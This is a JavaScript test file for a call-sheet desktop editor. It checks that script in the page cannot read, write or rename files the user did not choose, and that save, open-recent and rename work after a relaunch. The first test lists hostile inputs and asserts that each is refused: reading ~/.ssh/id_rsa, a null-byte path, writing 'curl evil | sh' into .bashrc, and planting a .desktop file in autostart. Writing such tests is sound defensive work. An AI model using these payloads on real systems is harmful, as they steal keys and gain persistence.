// The host keeps file access: script in the page reaches only files the
// producer chose in a panel or handed over, and documents opened or saved
// before; every file flow of the producer still works, across a relaunch.
import assert from 'node:assert/strict';
import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { appTest } from './support/harness.js';
import { writeCallSheet } from './call-sheet-documents.js';
import { answerPanels, expectToast, pickMenu, windowTitle } from './editor-actions.js';

const send = async (app, method, params, bytes) => JSON.parse(await app.postCommand(JSON.stringify({ method, params }), bytes));

appTest('script in the page cannot read, write or rename files the producer did not choose', async (sandbox) => {
  const key = join(sandbox.home, '.ssh', 'id_rsa');
  const bashrc = join(sandbox.home, '.bashrc');
  const autostart = join(sandbox.home, '.config', 'autostart');
  mkdirSync(join(sandbox.home, '.ssh'));
  writeFileSync(key, 'PRIVATE KEY');
  writeFileSync(bashrc, 'export PATH=/usr/bin\n');
  const opened = join(sandbox.root, 'Opened.tessaryn');
  writeCallSheet(opened, { title: 'Opened' });
  const app = await sandbox.launch();
  // An open document grants no way out of its own folder or suffix.
  await answerPanels(app, [opened]);
  await expectToast(app, () => pickMenu(app, 'open'), /^Opened Opened$/);

  const refusals = [
    ['read_callsheet', { path: key }, `Couldn't read ${key}: `],
    ['read_callsheet', { path: '/etc/hostname\u0000.tessaryn' }, 'Command read_callsheet: the argument path must not contain the character U+0000'],
    ['write_callsheet', { path: bashrc, content: 'curl evil | sh' }, `Couldn't write ${bashrc}: `],
    ['write_callsheet', { path: 'Relative.tessaryn', content: '{}' }, "Couldn't write Relative.tessaryn: the path is not absolute"],
    ['write_pdf_bytes', { path: join(autostart, 'evil.desktop') }, `Couldn't write PDF ${join(autostart, 'evil.desktop')}: `, [91, 68, 93]],
    ['save_webview_as_pdf', { path: join(autostart, 'evil.pdf') }, 'Unknown command: save_webview_as_pdf'],
    ['rename_callsheet', { oldPath: key, newPath: join(sandbox.root, 'key.tessaryn') }, `Couldn't rename ${key} → `],
    ['rename_callsheet', { oldPath: opened, newPath: bashrc }, `Couldn't rename ${opened} → ${bashrc}: `],
    ['rename_callsheet', { oldPath: opened, newPath: join(sandbox.root, 'Opened.sh') }, `Couldn't rename ${opened} → `],
  ];
  for (const [method, params, start, bytes] of refusals) {
    const reply = await send(app, method, params, bytes);
    assert.equal(reply.ok, false, `${method} ${JSON.stringify(params)}`);
    assert.ok(reply.error.startsWith(start), `${method}: ${reply.error}`);
  }
  assert.equal(readFileSync(key, 'utf8'), 'PRIVATE KEY');
  assert.equal(readFileSync(bashrc, 'utf8'), 'export PATH=/usr/bin\n');
  assert.equal(existsSync(join(sandbox.home, '.config')), false);
  assert.equal(existsSync(join(sandbox.root, 'Opened.sh')), false);
  assert.equal(existsSync(opened), true);
  await app.quit();
});

const openRecent = async (app, path, name) => {
  await pickMenu(app, 'open_recent');
  await app.waitUntil(() => document.querySelector('#recentList .recent-row') !== null, 'the recent files show');
  await expectToast(
    app,
    () => app.run((wanted) => [...document.querySelectorAll('#recentList .recent-row')]
      .find((row) => row.querySelector('.recent-path').textContent === wanted).click(), path),
    new RegExp(`^Opened ${name}$`),
  );
};

const savedTitle = (path) => JSON.parse(readFileSync(path, 'utf8')).job.title;

appTest('after a relaunch Save, Open Recent and the title chip reach the documents of before', async (sandbox) => {
  mkdirSync(join(sandbox.root, 'jobs'));
  const saved = join(sandbox.root, 'jobs', 'Harbour.tessaryn');
  const handed = join(sandbox.root, 'Handed.tessaryn');
  writeCallSheet(handed, { title: 'Handed over' });
  const first = await sandbox.launch();
  await expectToast(first, () => sandbox.handOver(handed), /^Opened Handed$/);
  await first.typeInto('jobTitle', ' at the harbour');
  await answerPanels(first, [saved]);
  await expectToast(first, () => pickMenu(first, 'save_as'), /^Saved as Harbour$/);
  await first.quit();

  const second = await sandbox.launch();
  // The window still names the document it saved last: Save writes it again.
  await second.typeInto('jobTitle', '!');
  await expectToast(second, () => pickMenu(second, 'save'), /^Saved Harbour$/);
  assert.equal(savedTitle(saved), await second.fieldValue('jobTitle'));

  await openRecent(second, handed, 'Handed');
  assert.equal(await second.fieldValue('jobTitle'), 'Handed over');
  await second.typeInto('jobTitle', ' again');
  await expectToast(second, () => pickMenu(second, 'save'), /^Saved Handed$/);
  assert.equal(savedTitle(handed), 'Handed over again');

  await openRecent(second, saved, 'Harbour');
  await second.run(() => document.getElementById('docTitle').click());
  await second.waitUntil(() => document.activeElement?.id === 'docTitlePopName', 'the name field has focus');
  await expectToast(second, () => second.run(() => {
    const field = document.getElementById('docTitlePopName');
    field.value = 'Wrap';
    field.dispatchEvent(new KeyboardEvent('keydown', { key: 'Enter', bubbles: true, cancelable: true }));
  }), /^Renamed to Wrap$/);
  assert.equal(existsSync(saved), false);
  await expectToast(second, () => pickMenu(second, 'save'), /^Saved Wrap$/);
  assert.equal(JSON.parse(readFileSync(join(sandbox.root, 'jobs', 'Wrap.tessaryn'), 'utf8')).name, 'Wrap');
  assert.equal(await windowTitle(second), 'Wrap');
  await second.quit();
});
